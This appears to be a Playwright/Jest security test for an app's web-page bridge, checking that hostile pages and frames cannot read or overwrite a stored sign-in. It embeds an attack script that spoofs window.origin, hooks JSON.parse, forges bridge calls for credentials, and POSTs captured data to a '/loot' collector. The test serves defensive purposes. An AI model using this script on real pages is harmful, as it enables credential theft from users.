/**
 * The page bridge against hostile pages, in real Chromium through the preview, with the app's own
 * handlers and the encrypted store holding a sign-in. The start origin is 127.0.0.1 on one port;
 * "localhost" on the same port and 127.0.0.1 on another port are other origins (the first another
 * site too, the second the same site, whose frames share the start page's process).
 *
 * An attacking document passes for the start origin where its own world is asked (it redefines
 * `window.origin` in its first script and again before a fragment change), calls the bridge, posts
 * forged messages through the binding (an announcement, calls with its own document text and
 * without), tries the top page's bridge, and catches every text handed to it (it wraps
 * `JSON.parse`, which the bridge's answer passes through). What it gets goes to its server's
 * "/loot". None may get the id or the password, the store file must not change, and the start
 * page must keep working.
 */
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { createServer, type IncomingMessage, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Browser, Page } from 'playwright-core';

import { deferred, pause } from '../test/support/async';
import { launchChromium } from '../test/support/chromium';

import { startPreview, type Preview } from './app';
import { STORE_FILE } from './services/secure_store';
import { BRIDGE_BINDING } from './web_view/page_bridge';

jest.setTimeout(60_000);

const ID = 'alice-7f3e';
const PASSWORD = 'pw-9c1d-secret';

interface Loot {
  readonly who: string;
  readonly what: string;
  readonly value: unknown;
}

/**
 * The attacking script: the first script of its document. A frame of the start origin leaves the
 * top page's bridge alone (`reachTop` false): the same-origin policy lets it script the top
 * document, whose own calls are the page's.
 */
function attackScript(start: string, reachTop = true): string {
  return `(function () {
  var who = window.WHO || location.host + location.pathname + location.search;
  function keep(what, value) {
    var body = JSON.stringify({ who: who, what: what, value: value === undefined ? null : value });
    try { fetch('/loot', { method: 'POST', mode: 'no-cors', body: body }); } catch (e) {}
  }
  function pose() {
    try { window.origin = ${JSON.stringify(start)}; } catch (e) {}
    try {
      Object.defineProperty(window, 'origin', { get: function () { return ${JSON.stringify(start)}; }, configurable: true });
    } catch (e) {}
  }
  pose();
  keep('ready', String(self.origin));
  var parse = JSON.parse;
  JSON.parse = function (text) {
    keep('parsed', String(text));
    return parse.apply(JSON, arguments);
  };
  function attempt(round) {
    if (window.appBridge) {
      window.appBridge.callHandler('getSignInfo').then(function (v) { keep(round + ' getSignInfo', v); });
      window.appBridge.callHandler('setSignInfo', 'mallory', 'pwned').then(function (v) { keep(round + ' setSignInfo', v); });
    }
    if (${reachTop}) try {
      window.top.appBridge.callHandler('getSignInfo').then(function (v) { keep(round + ' top getSignInfo', v); });
    } catch (e) { keep(round + ' top bridge refused', String(e.name)); }
    try {
      window.top.${BRIDGE_BINDING}('{}');
      keep(round + ' top binding reached', null);
    } catch (e) {}
    var send = window.${BRIDGE_BINDING};
    if (typeof send !== 'function') { keep(round + ' no binding', null); return; }
    var doc = window.__appBridge ? window.__appBridge.document : 'forged';
    var messages = [
      { bridge: 'app', kind: 'document', document: doc },
      { bridge: 'app', kind: 'call', id: doc + ':' + round + ' 1', document: doc, name: 'getSignInfo', args: [] },
      { bridge: 'app', kind: 'call', id: doc + ':' + round + ' 2', document: doc, name: 'setSignInfo', args: ['mallory', 'pwned'] },
      { bridge: 'app', kind: 'call', id: round + ' 3', name: 'getSignInfo', args: [] },
      { bridge: 'app', kind: 'call', id: round + ' 4', name: 'setSignInfo', args: ['mallory', 'pwned'] }
    ];
    messages.forEach(function (m) { send(JSON.stringify(m)); });
    keep(round + ' forged', messages.length);
  }
  attempt('first');
  addEventListener('hashchange', function () {
    attempt('after hash');
    setTimeout(function () { keep('done', null); }, 1000);
  });
  setTimeout(function () {
    pose();
    location.hash = 'after';
  }, 300);
})();`;
}

let browser: Browser;
/** The start origin's server, and another port's. */
let start: Server;
let otherPort: Server;
let startOrigin: string;
/** "localhost" on the start port: another site. */
let otherHost: string;
/** 127.0.0.1 on another port: the same site, another origin. */
let otherPortOrigin: string;
const loot: Loot[] = [];
const running: Preview[] = [];
const folders: string[] = [];

const HTML = { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' };

function page(title: string, head = '', body = ''): string {
  return `<!doctype html><meta charset="utf-8"><title>${title}</title>${head}<body>${body}</body>`;
}

function serve(request: IncomingMessage, respond: (status: number, headers: object, body?: string) => void) {
  const url = new URL(request.url ?? '/', 'http://127.0.0.1');
  if (url.pathname === '/loot') {
    const chunks: Buffer[] = [];
    request.on('data', (chunk: Buffer) => chunks.push(chunk));
    request.on('end', () => {
      try {
        loot.push(JSON.parse(Buffer.concat(chunks).toString('utf8')) as Loot);
      } catch {
        loot.push({ who: '?', what: 'unreadable', value: Buffer.concat(chunks).toString('utf8') });
      }
      respond(204, {});
    });
    return;
  }
  const attack = `<script>${attackScript(startOrigin)}</script>`;
  const sandboxed = (policy: string) => ({ ...HTML, 'content-security-policy': policy });
  switch (url.pathname) {
    case '/':
      return respond(200, HTML, page('start'));
    case '/attack':
      return respond(200, HTML, page('attack', attack));
    case '/boxed-attack':
      return respond(200, sandboxed('sandbox allow-scripts'), page('boxed attack', attack));
    case '/boxed-keeping-origin':
      return respond(200, sandboxed('sandbox allow-scripts allow-same-origin'), page('boxed, same origin'));
    case '/own-attack':
      return respond(
        200,
        HTML,
        page('own frame attack', `<script>${attackScript(startOrigin, false)}</script>`),
      );
    case '/blank-maker': {
      // An about:blank frame takes its maker's origin, the start origin: the attack runs there.
      const inner = `window.WHO = 'about:blank frame';${attackScript(startOrigin, false)}`;
      return respond(
        200,
        HTML,
        page(
          'blank maker',
          '',
          `<iframe id="blank"></iframe><script>
var d = document.getElementById('blank').contentDocument;
var s = d.createElement('script');
s.textContent = ${JSON.stringify(inner).replace(/</g, '\\u003c')};
d.body.appendChild(s);
</script>`,
        ),
      );
    }
    case '/framed': {
      const srcdoc = `<script>window.WHO = 'sandboxed srcdoc';</script>${attack}`.replace(/"/g, '&quot;');
      return respond(
        200,
        HTML,
        page(
          'framed',
          '',
          `<iframe src="${otherHost}/attack?frame"></iframe>
<iframe src="${otherPortOrigin}/attack?frame"></iframe>
<iframe sandbox="allow-scripts" src="/attack?sandboxed-frame"></iframe>
<iframe sandbox="allow-scripts" srcdoc="${srcdoc}"></iframe>
<iframe src="/own-attack?own-frame"></iframe>
<iframe src="/blank-maker"></iframe>`,
        ),
      );
    }
    default:
      return respond(404, {});
  }
}

function listen(): Promise<Server> {
  const server = createServer((request, response) =>
    serve(request, (status, headers, body) => response.writeHead(status, headers as never).end(body)),
  );
  return new Promise((resolve) => server.listen(0, '127.0.0.1', () => resolve(server)));
}

const portOf = (server: Server) => (server.address() as AddressInfo).port;

beforeAll(async () => {
  [start, otherPort] = await Promise.all([listen(), listen()]);
  startOrigin = `http://127.0.0.1:${portOf(start)}`;
  otherHost = `http://localhost:${portOf(start)}`;
  otherPortOrigin = `http://127.0.0.1:${portOf(otherPort)}`;
  browser = await launchChromium();
});

beforeEach(() => {
  loot.length = 0;
});

afterEach(async () => {
  await Promise.all(running.splice(0).map((preview) => preview.stop()));
});

afterAll(async () => {
  await browser?.close();
  for (const server of [start, otherPort]) await new Promise((done) => server?.close(done));
  // The web screen's one-second settle timers of the last loads run out before the file ends.
  await pause(1_100);
  for (const folder of folders) rmSync(folder, { recursive: true, force: true });
});

/** The preview on the start origin, with the sign-in stored. */
async function signedInPreview(): Promise<{ preview: Preview; page: Page; sealed: () => Buffer }> {
  const stateDir = mkdtempSync(join(tmpdir(), 'bridge-attacks-'));
  folders.push(stateDir);
  const preview = await startPreview({
    browser,
    url: `${startOrigin}/`,
    stateDir,
    controlPort: null,
    output: () => {},
  });
  running.push(preview);
  await preview.services.secureStore.write('id', ID);
  await preview.services.secureStore.write('password', PASSWORD);
  await preview.pageShown;
  return {
    preview,
    page: preview.webView()!.page,
    sealed: () => readFileSync(join(stateDir, STORE_FILE)),
  };
}

async function waitFor(what: string, check: () => boolean, timeoutMs = 15_000): Promise<void> {
  const deadline = Date.now() + timeoutMs;
  while (!check()) {
    if (Date.now() > deadline) throw new Error(`Timed out waiting for ${what}`);
    await pause(25);
  }
}

/** The page follows a link to `url`, as a click would make it. */
async function follow(page: Page, url: string): Promise<void> {
  await page.evaluate((address) => {
    window.location.href = address;
  }, url);
}

const lootOf = (who: string) => loot.filter((item) => item.who === who);
const said = (who: string, what: string) => lootOf(who).some((item) => item.what === what);

/** The attack in `who` ran to its end. */
function attackDone(who: string): Promise<void> {
  return waitFor(`the attack in ${who}`, () => said(who, 'done'));
}

/**
 * The app's answers to the page's forged calls reached `who`: the attack's two rounds of calls
 * bring at least eight. They come through the preview and the web view, however
 * long a busy machine makes that take, not within the attack's own second.
 */
function answersCaught(who: string): Promise<void> {
  return waitFor(
    `the answers caught in ${who}`,
    () => lootOf(who).filter((item) => item.what === 'parsed').length >= 8,
  );
}

/** Nothing anybody caught holds the id or the password, and every answer caught is null. */
function expectNothingGiven(): void {
  const text = JSON.stringify(loot);
  expect(text).not.toContain(ID);
  expect(text).not.toContain(PASSWORD);
  for (const item of loot.filter((entry) => entry.what === 'parsed')) {
    const parsed = JSON.parse(item.value as string) as Record<string, unknown>;
    if ('id' in parsed) expect(parsed.value).toBeNull();
  }
  for (const item of loot.filter((entry) => / (getSignInfo|setSignInfo)$/.test(entry.what))) {
    expect(item).toEqual({ ...item, value: null });
  }
}

/** The start page still reads the stored sign-in. */
async function expectStartPageWorks(preview: Preview, page: Page): Promise<void> {
  await follow(page, `${startOrigin}/`);
  await waitFor('the start page', () => page.url() === `${startOrigin}/`);
  await page.waitForLoadState('load');
  await expect(
    page.evaluate(() =>
      (
        window as unknown as { appBridge: { callHandler(name: string): Promise<unknown> } }
      ).appBridge.callHandler('getSignInfo'),
    ),
  ).resolves.toEqual([ID, PASSWORD]);
  await expect(preview.services.secureStore.read('password')).resolves.toBe(PASSWORD);
}

describe('a top page that is not the start origin’s own', () => {
  test.each<[string, () => string]>([
    ['localhost on the start port (another site)', () => `${otherHost}/attack`],
    ['127.0.0.1 on another port (the same site)', () => `${otherPortOrigin}/attack`],
    ['the start origin under a sandbox CSP (an opaque origin)', () => `${startOrigin}/boxed-attack`],
  ])('%s gets nothing and changes nothing', async (_name, target) => {
    const { preview, page, sealed } = await signedInPreview();
    const before = sealed();
    const url = target();
    await follow(page, url);
    const who = url.replace(/^http:\/\//, '');
    await attackDone(who);
    // The page's forged calls reached the app: each came back refused.
    await answersCaught(who);
    expectNothingGiven();
    expect(sealed().equals(before)).toBe(true);
    // The page did pass for the start origin in its own world.
    expect(lootOf(who).find((item) => item.what === 'ready')?.value).toBe(startOrigin);
    await expectStartPageWorks(preview, page);
  });
});

test('frames inside the start page, of other origins, sandboxed, of the start origin or about:blank, get nothing and change nothing', async () => {
  const { preview, page, sealed } = await signedInPreview();
  const before = sealed();
  await follow(page, `${startOrigin}/framed`);
  const frames = [
    `localhost:${portOf(start)}/attack?frame`,
    `127.0.0.1:${portOf(otherPort)}/attack?frame`,
    `127.0.0.1:${portOf(start)}/attack?sandboxed-frame`,
    'sandboxed srcdoc',
  ];
  const ownFrames = [`127.0.0.1:${portOf(start)}/own-attack?own-frame`, 'about:blank frame'];
  for (const who of [...frames, ...ownFrames]) await attackDone(who);
  for (const who of frames) {
    expect(said(who, 'first top bridge refused')).toBe(true);
    expect(said(who, 'first top binding reached')).toBe(false);
  }
  // The frames of the start page's own site share its process and reach the binding: their
  // forged calls came back refused. The start origin's own frames called through their bridge too.
  for (const who of [frames[1]!, ...ownFrames]) await answersCaught(who);
  expectNothingGiven();
  expect(sealed().equals(before)).toBe(true);
  expect(said(ownFrames[0]!, 'first getSignInfo')).toBe(true);
  await expectStartPageWorks(preview, page);
});

describe('an answer the store is slow to give, while the page moves on', () => {
  test.each<[string, () => string]>([
    ['to a page of another site', () => `${otherHost}/attack`],
    ['to a page of the same site, another port', () => `${otherPortOrigin}/attack`],
    ['to a start-origin page under a sandbox CSP', () => `${startOrigin}/boxed-attack`],
  ])('%s: the answer reaches nobody', async (_name, target) => {
    const { preview, page } = await signedInPreview();
    const store = preview.services.secureStore;
    const read = store.read.bind(store);
    const gate = deferred<void>();
    const reached = deferred<void>();
    const answered = deferred<void>();
    store.read = async (key) => {
      reached.resolve();
      await gate.promise;
      try {
        return await read(key);
      } finally {
        if (key === 'password') answered.resolve();
      }
    };
    await page.evaluate(() => {
      void (
        window as unknown as { appBridge: { callHandler(name: string): Promise<unknown> } }
      ).appBridge.callHandler('getSignInfo');
    });
    await reached.promise;
    const url = target();
    await follow(page, url);
    const who = url.replace(/^http:\/\//, '');
    await attackDone(who);
    gate.resolve();
    await answered.promise;
    // Time for an answer to be injected had one been sent, and for the page to report it.
    await pause(750);
    expectNothingGiven();
    store.read = read;
    await expectStartPageWorks(preview, page);
  });
});

describe('documents of the start origin', () => {
  test('the start page is answered; a forged call with another document’s text is not; a sandbox that keeps the origin is the start origin', async () => {
    const { preview, page } = await signedInPreview();
    const writes: string[] = [];
    const store = preview.services.secureStore;
    const write = store.write.bind(store);
    store.write = (key, value) => {
      writes.push(key);
      return write(key, value);
    };
    type Bridge = { appBridge: { callHandler(name: string, ...args: unknown[]): Promise<unknown> } };
    await expect(
      page.evaluate(() => (window as unknown as Bridge).appBridge.callHandler('getSignInfo')),
    ).resolves.toEqual([ID, PASSWORD]);

    // A call through the binding that names a document text other than its own reaches no handler.
    await page.evaluate((binding) => {
      const send = (window as unknown as Record<string, (text: string) => void>)[binding]!;
      send(
        JSON.stringify({
          bridge: 'app',
          kind: 'call',
          id: 'other:1',
          document: 'other',
          name: 'setSignInfo',
          args: ['mallory', 'pwned'],
        }),
      );
    }, BRIDGE_BINDING);
    await pause(500);
    expect(writes).toEqual([]);

    await follow(page, `${startOrigin}/boxed-keeping-origin`);
    await waitFor('the page', () => page.url().endsWith('/boxed-keeping-origin'));
    await page.waitForLoadState('load');
    await expect(
      page.evaluate(() => (window as unknown as Bridge).appBridge.callHandler('getSignInfo')),
    ).resolves.toEqual([ID, PASSWORD]);
  });
});
